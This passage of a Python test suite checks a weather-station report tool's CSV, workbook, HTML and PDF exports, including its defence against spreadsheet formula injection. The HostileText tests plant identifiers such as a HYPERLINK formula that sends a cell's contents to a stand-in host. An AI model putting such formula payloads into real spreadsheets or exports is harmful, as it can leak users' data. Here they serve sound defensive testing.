        pages = [page for page in text.split("\f") if page.strip()]
        self.assertGreater(len(pages), 1, "the days sheet fits one page: nothing to check")
        for number, page in enumerate(pages, start=1):
            lines = [line for line in page.splitlines() if line.strip()]
            self.assertTrue(lines[0].lstrip().startswith("date"), "page %d: %s" % (number, lines[0]))
            dated = [line for line in lines[1:] if re.match(r"\s*\d{4}-\d{2}-\d{2}\b", line)]
            self.assertGreater(len(dated), 0, "page %d has no date column" % number)
            self.assertIn("Page %d of %d" % (number, len(pages)), page)



def page_figure_labels(page):
    """Each figure's label, by its code, as the page's tables of figures head its row."""
    rows = re.findall(r'<tr data-figure="([a-z0-9_]+)" class="[a-z]+" data-missing-days="[^"]*"'
                      r'[^>]*><th scope="row">([^<]*)</th>', page)
    return {code: html.unescape(label) for code, label in rows}


def shown(name):
    """A name as the report's files must show it: UTF-8 as it is, else read as Windows-1252; over
    1 KiB, whole characters within 1021 bytes and an ellipsis."""
    try:
        text = name.decode("utf-8")
    except UnicodeDecodeError:
        text = name.decode("cp1252", errors="replace")
    if len(text.encode("utf-8")) <= 1024:
        return text
    while len(text.encode("utf-8")) > 1021:
        text = text[:-1]
    return text + "\u2026"


# The station line's names and identifiers, replaced: a name in Windows-1252 (the logger's own
# character set), one in UTF-8, a long one, and one of every byte from 0x80 to 0xFF with a long
# identifier.
NAMES = {b"ISS 01;1001": b"ISS For\xeat;F\xe9\x80",
         b"ISS 02;1002": "ISS Forêt ☂;Ré1".encode("utf-8"),
         b"ISS 03;1003": ("ISS " + "é" * 1500 + ";1003").encode("utf-8"),
         b"BAR 01;2001": b"BAR " + bytes(range(0x80, 0x100)) + b" end;" + b"2" * 3000}
HUGE = "10000000000000000000000000.0"  # 1e25 as the summary shows it


class ExportNamesAndValues(unittest.TestCase):
    """Names and identifiers in Windows-1252 and in UTF-8, and a gust of 1e25, through every
    report file."""

    @classmethod
    def setUpClass(cls):
        cls.temp = tempfile.TemporaryDirectory()
        cls.folder = cls.temp.name
        generate(cls.folder, missing="0", gaps="0", stations="ISS:3,BAR:1")
        for month in ("2024-01", "2024-02"):
            path = os.path.join(cls.folder, "Quarn_%s.txt" % month)
            with open(path, "rb") as f:
                lines = f.read().split(b"\r\n")
            for plain, named in NAMES.items():
                assert plain in lines[0]
                lines[0] = lines[0].replace(plain, named)
            if month == "2024-02":
                # The gust of ISS 01 (its column 1, the gust 18 on) on the 18th at 10:00.
                at = next(i for i, l in enumerate(lines) if l.startswith(b"18/02/2024 10:00;"))
                cells = lines[at].split(b";")
                cells[19] = b"1e25"
                lines[at] = b";".join(cells)
            with open(path, "wb") as f:
                f.write(b"\r\n".join(lines))
        result = run(cls.folder, "--report")
        assert result.returncode == 0, result.stderr
        cls.expected = []
        for named in NAMES.values():
            name, identifier = named.split(b";")
            cls.expected.append((shown(name), shown(identifier)))

    @classmethod
    def tearDownClass(cls):
        cls.temp.cleanup()

    def path(self, suffix):
        return os.path.join(self.folder, STEM + suffix)

    def test_the_summary_keeps_the_exports_bytes_whole(self):
        with open(self.path(".csv"), "rb") as f:
            lines = f.read().split(b"\r\n")
        for named in NAMES.values():
            self.assertIn(named.split(b";")[0], lines[0])
        # The 18th's line: the gust widens its cell.
        self.assertIn(b";" + HUGE.encode() + b"; 10:00;", lines[6 + 17])

    def test_the_tables_read_by_pandas_hold_the_names_and_the_gust(self):
        for suffix in (".tidy.csv", ".month.csv"):
            table = pandas.read_csv(self.path(suffix), parse_dates=["date"],
                                    dtype={"time": str, "station_id": str}, encoding="utf-8")
            self.assertEqual(sorted(set(zip(table["station"], table["station_id"]))),
                             sorted(self.expected), suffix)
        tidy = pandas.read_csv(self.path(".tidy.csv"), parse_dates=["date"], dtype={"time": str})
        gust = tidy[(tidy["quantity"] == "gust_max") & (tidy["date"] == "2024-02-18")
                    & (tidy["station"] == self.expected[0][0])]
        # The gust fails the range test: the day's value leaves it out, beside the summary's.
        self.assertEqual(float(gust["logged"].iloc[0]), 1e25)
        self.assertEqual(gust["left_out"].tolist(), [1])
        self.assertLess(gust["value"].iloc[0], 75)
        with open(self.path(".month.csv"), newline="", encoding="utf-8") as f:
            highest = next(r for r in csv.DictReader(f) if r["figure"] == "gust_max_highest"
                           and r["station"] == self.expected[0][0])
        self.assertLess(float(highest["value"]), 75)
        self.assertEqual(highest["valid"], "true")

    def test_the_workbook_read_by_openpyxl_holds_the_names_and_the_gust(self):
        book = openpyxl.load_workbook(self.path(".xlsx"))
        headers = [c for c in next(book["Summary"].iter_rows(values_only=True))][1:]
        self.assertEqual({h.rsplit(" ", 2)[0] for h in headers if not h.endswith(" time")},
                         {name for name, _ in self.expected})
        for sheet in ("Days", "Figures"):
            rows = list(book[sheet].iter_rows(values_only=True))
            station, identifier = rows[0].index("station"), rows[0].index("station_id")
            self.assertEqual(sorted({(r[station], r[identifier]) for r in rows[1:]}),
                             sorted(self.expected), sheet)
        rows = list(book["Days"].iter_rows(values_only=True))
        logged = rows[0].index("logged")
        gust = next(r for r in rows if r[4] == "gust_max" and r[0] == datetime.datetime(2024, 2, 18)
                    and r[1] == self.expected[0][0])
        self.assertEqual(gust[logged], 1e25)
        summary = list(book["Summary"].iter_rows(values_only=True))
        self.assertIn(1e25, next(r for r in summary if r[0] == datetime.datetime(2024, 2, 18)))

    def test_the_page_shows_the_names_and_the_gust(self):
        with open(self.path(".html"), "rb") as f:
            page = html5lib.HTMLParser(strict=True).parse(f.read())
        sections = [s for s in page.iter(NS + "section") if s.get("class") == "station"]
        shown_names = []
        for section in sections:
            heading = section.find(NS + "h2")
            identifier = text_of(heading.find(NS + "small")).rsplit(", ", 1)[0]
            shown_names.append((heading.text.rstrip(" "), identifier))
        self.assertEqual(shown_names, self.expected)
        stations = next(t for t in page.iter(NS + "table") if t.get("class") == "stations")
        listed = [tuple(text_of(c) for c in tr if c.tag in (NS + "th", NS + "td"))[:2]
                  for tr in stations.find(NS + "tbody")]
        self.assertEqual(listed, self.expected)
        row = next(tr for tr in sections[0].iter(NS + "tr")
                   if tr.get("data-figure") == "gust_max_highest")
        cells = [text_of(td) for td in row.iter(NS + "td")]
        self.assertLess(float(cells[0]), 75)  # the gust failed the range test: left out


# Station identifiers that a spreadsheet would take for a formula, one for each character that
# begins one or that it passes over before one, by the cell of their station line.
HOSTILE = {b";1001;": '=HYPERLINK("http://x/?"&A1,"x")', b";1002;": "+1002",
           b";1003;": "-1003", b";1004;": "\t1004", b";2001\r": "@2001"}
PLANTED_TEMP = ("14/02/2024 10:00", "-95.5")  # ISS 01's, which the range test fails


class HostileText(unittest.TestCase):
    """Identifiers beginning with "=", "+", "-", "@" or a tab are text in every CSV table (after a
    "'") and strings in the workbook; the numbers beside them, negative ones too, are as they are.
    """

    @classmethod
    def setUpClass(cls):
        cls.temp = tempfile.TemporaryDirectory()
        cls.folder = cls.temp.name
        generate(cls.folder, missing="0", gaps="0", stations="ISS:4,BAR:1")
        subprocess.run([SAMPLEGEN, "--year", "2023", "--month", "12", "--interval", "3600",
                        "--stations", "ISS:4,BAR:1", "--seed", "11",
                        "--output", os.path.join(cls.folder, "Quarn_2023-12.txt")], check=True)
        for month in ("2023-12", "2024-01", "2024-02", "2024-03"):
            path = os.path.join(cls.folder, "Quarn_%s.txt" % month)
            with open(path, "rb") as f:
                text = f.read()
            line_end = text.index(b"\r\n") + 1
            station_line, rest = text[:line_end], text[line_end:]
            for cell, identifier in HOSTILE.items():
                assert cell in station_line, cell
                station_line = station_line.replace(
                    cell, cell[:1] + identifier.encode() + cell[-1:])
            if month == "2024-02":
                at = rest.index(b"\n" + PLANTED_TEMP[0].encode() + b";") + 1
                cells = rest[at:rest.index(b"\r", at)].split(b";")
                cells[1] = PLANTED_TEMP[1].encode()
                rest = rest[:at] + b";".join(cells) + rest[rest.index(b"\r", at):]
            with open(path, "wb") as f:
                f.write(station_line + rest)
        # March, the folder's last month, lacks April's export for its last day: the year and the
        # records end 3, as a run of March alone would without it.
        for options, status in ((["--month", MONTH, "--report"], 0), (["--year", "2024"], 3),
                                (["--records"], 3)):
            result = subprocess.run([TAVROLIN, "--dir", cls.folder, *options],
                                    capture_output=True, text=True)
            assert result.returncode == status, (options, result.stderr)

    @classmethod
    def tearDownClass(cls):
        cls.temp.cleanup()

    def test_every_csv_table_makes_the_identifiers_text_and_keeps_the_numbers(self):
        guarded = {"'" + identifier for identifier in HOSTILE.values()}
        for name, numbers in ((STEM + ".tidy.csv", ["value", "hours_covered"]),
                              (STEM + ".month.csv", ["value", "missing_days"]),
                              (STEM + ".qc.csv", ["line", "value", "limit"]),
                              ("Tavrolin_2024.year.csv", ["value", "missing_days"]),
                              ("Tavrolin_records.csv", ["value", "first_year", "last_year"])):
            with open(os.path.join(self.folder, name), newline="", encoding="utf-8") as f:
                rows = list(csv.DictReader(f))
            identifiers = {row["station_id"] for row in rows if row["station"]}
            if name.endswith(".qc.csv"):
                self.assertIn("'" + HOSTILE[b";1001;"], identifiers, name)
                self.assertLessEqual(identifiers, guarded, name)
            else:
                self.assertEqual(identifiers, guarded, name)
            values = [row[column] for row in rows for column in numbers if row[column]]
            for value in values:
                float(value)  # a number as it was, never after a "'"
            self.assertTrue(any(v.startswith("-") for v in values), name)
        with open(os.path.join(self.folder, STEM + ".qc.csv"), newline="",
                  encoding="utf-8") as f:
            planted = [row for row in csv.DictReader(f) if row["test"] == "range"]
        self.assertIn(("'" + HOSTILE[b";1001;"], PLANTED_TEMP[1]),
                      [(row["station_id"], row["value"]) for row in planted])

    def test_the_workbook_holds_the_identifiers_as_strings(self):
        book = openpyxl.load_workbook(os.path.join(self.folder, STEM + ".xlsx"))
        for sheet in ("Days", "Figures"):
            rows = list(book[sheet].iter_rows())
            column = [c.value for c in rows[0]].index("station_id")
            cells = [row[column] for row in rows[1:]]
            self.assertEqual({c.value for c in cells}, set(HOSTILE.values()), sheet)
            self.assertEqual({c.data_type for c in cells}, {"s"}, sheet)


class PageInChromium(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.temp = tempfile.TemporaryDirectory()
        cls.folder = cls.temp.name
        generate(cls.folder)
        result = run(cls.folder, "--report")
        assert result.returncode == 0, result.stderr
        cls.page = os.path.join(cls.folder, STEM + ".html")

    @classmethod
    def tearDownClass(cls):
        cls.temp.cleanup()

    def run_chromium(self, page, *arguments):
        # As root Chromium needs --no-sandbox; its own profile keeps runs apart. Every host name
        # resolves to nothing, so that its background requests leave no trace on the network,
        # and --v=1 logs every file the page loads.
        command = ["chromium", "--headless", "--no-sandbox", "--disable-gpu", "--no-first-run",
                   "--disable-background-networking", "--disable-component-update",
                   "--disable-sync", "--disable-default-apps", "--disable-domain-reliability",
                   "--host-resolver-rules=MAP * ~NOTFOUND", "--hide-scrollbars",
                   "--enable-logging=stderr", "--v=1",
                   "--user-data-dir=" + os.path.join(self.folder, "profile"), *arguments,
                   "file://" + page]
        result = subprocess.run(command, capture_output=True, text=True, timeout=180)
        self.assertEqual(result.returncode, 0, result.stderr[-2000:])
        return result

    def chromium(self, *arguments):
        result = self.run_chromium(self.page, *arguments)
        loads = re.findall(r"FileURLLoader::Start: (\S+)", result.stderr)
        self.assertEqual(loads, ["file://" + self.page], "the page loads nothing but itself")
        failures = [line for line in result.stderr.splitlines()
                    if "CONSOLE" in line or "Failed to load resource" in line]
        self.assertEqual(failures, [])
        return result

    def measured_at(self, width):
        """What PROBE finds in a copy of the page laid out `width` pixels wide."""
        with open(self.page, encoding="utf-8") as f:
            page = f.read()
        copy = os.path.join(self.folder, "probe-%d.html" % width)
        with open(copy, "w", encoding="utf-8") as f:
            f.write(page.replace("</body>", "<script>" + PROBE + "</script></body>"))
        # Headless Chromium lays a page out at least 500 pixels wide, then takes the screenshot
        # at the width asked: the probe measures once the page is that wide.
        result = self.run_chromium(copy + "#%d" % width, "--window-size=%d,1200" % width,
                                   "--screenshot=" + os.path.join(self.folder, "probe.png"))
        found = re.findall(r'"measured (\{.*\})", source', result.stderr)
        self.assertEqual(len(found), 1, result.stderr[-2000:])
        return json.loads(found[0])

    def test_screenshots_at_phone_and_desktop_width_are_not_blank(self):
        for width, height in ((412, 1400), (1280, 1400)):
            shot = os.path.join(self.folder, "shot-%d.png" % width)
            self.chromium("--window-size=%d,%d" % (width, height), "--screenshot=" + shot)
            with open(shot, "rb") as f:
                w, h, step, rows = pixels(f.read())
            self.assertEqual((w, h), (width, height))
            inked = sum(1 for row in rows for x in range(0, len(row), step)
                        if min(row[x:x + 3]) < 200)
            colours = {row[x:x + 3] for row in rows[::7] for x in range(0, len(row), step * 7)}
            self.assertGreater(inked / (w * h), 0.03, "a blank page at width %d" % width)
            # The charts' red and blue, not text alone.
            self.assertTrue(any(c[0] > 150 and c[1] < 100 and c[2] < 100 for c in colours))
            self.assertTrue(any(c[2] > 130 and c[0] < 80 for c in colours))

    def test_a_dark_scheme_is_dark_and_keeps_the_charts_colours(self):
        shot = os.path.join(self.folder, "shot-dark.png")
        self.chromium("--window-size=1280,900", "--force-dark-mode", "--screenshot=" + shot)
        with open(shot, "rb") as f:
            w, h, step, rows = pixels(f.read())
        samples = [row[x:x + 3] for row in rows[::5] for x in range(0, len(row), step * 5)]
        dark = sum(1 for c in samples if max(c) < 60)
        self.assertGreater(dark / len(samples), 0.7, "the page is not dark")
        self.assertTrue(any(c[0] > 200 and c[1] < 150 and c[2] < 150 for c in samples))
        self.assertTrue(any(c[2] > 200 and c[0] < 150 for c in samples))

    def test_the_page_prints_on_a4(self):
        pdf = os.path.join(self.folder, "page.pdf")
        self.chromium("--print-to-pdf=" + pdf, "--no-pdf-header-footer")
        with open(pdf, "rb") as f:
            data = f.read()
        boxes = re.findall(rb"/MediaBox\s*\[\s*0 0 ([0-9.]+) ([0-9.]+)\s*\]", data)
        self.assertTrue(boxes)
        for width, height in boxes:
            # A4 is 210 x 297 mm, 595.3 x 841.9 points.
            self.assertAlmostEqual(float(width), 595.3, delta=1.5)
            self.assertAlmostEqual(float(height), 841.9, delta=1.5)

    def test_the_page_of_three_stations_prints_on_three_pages_its_tables_whole(self):
        pdf = os.path.join(self.folder, "page.pdf")
        self.chromium("--print-to-pdf=" + pdf, "--no-pdf-header-footer")
        info = subprocess.run(["pdfinfo", pdf], capture_output=True, text=True, check=True)
        pages = int(re.search(r"^Pages:\s+(\d+)$", info.stdout, re.M).group(1))
        self.assertLessEqual(pages, 3)
        stations = set()
        for n in range(1, pages + 1):
            text = subprocess.run(["pdftotext", "-f", str(n), "-l", str(n), pdf, "-"],
                                  capture_output=True, text=True, check=True).stdout
            # No page holds a lone row: each holds the whole of every day-by-day table it
            # begins, and no row of one it does not begin.
            captions = re.findall(r"^Day by day, (.+)$", text, re.M)
            rows = re.findall(r"^(?:Mon|Tue|Wed|Thu|Fri|Sat|Sun) (\d{1,2})\b", text, re.M)
            self.assertEqual(sorted(map(int, rows)), sorted(list(range(1, 30)) * len(captions)),
                             "page %d" % n)
            self.assertGreater(len(text.split()), 100, "page %d holds almost nothing" % n)
            stations.update(captions)
        self.assertEqual(stations, {"ISS 01", "ISS 02", "BAR 01"})

    def test_at_a_phones_width_nothing_is_wider_than_the_screen_and_the_charts_read(self):
        measured = self.measured_at(390)
        self.assertEqual(measured["width"], 390)
        # Whatever is wider than the screen stands in a box that scrolls, within the screen.
        self.assertEqual(measured["wide"], [])
        # A table wider than its box keeps its first column in view.
        self.assertTrue(any(box["scrolls"] for box in measured["boxes"]))
        for box in measured["boxes"]:
            if box["scrolls"]:
                self.assertEqual(set(box["first_column"]), {"sticky"}, box)
        # Four charts of two or three axis titles, each drawn at 11 pixels or more, none over
        # another text of its chart.
        self.assertEqual(len(measured["titles"]), 3 + 3 + 2)
        for size in measured["titles"]:
            self.assertGreaterEqual(size, 11)
        self.assertEqual(measured["overlaps"], [])
        # And so on a desktop's screen.
        desktop = self.measured_at(1280)
        self.assertEqual(desktop["wide"], [])
        self.assertTrue(all(size >= 11 for size in desktop["titles"]), desktop["titles"])
        self.assertEqual(desktop["overlaps"], [])


if __name__ == "__main__":
    TAVROLIN, SAMPLEGEN = sys.argv[1], sys.argv[2]
    unittest.main(argv=[sys.argv[0], *sys.argv[3:]], verbosity=2)
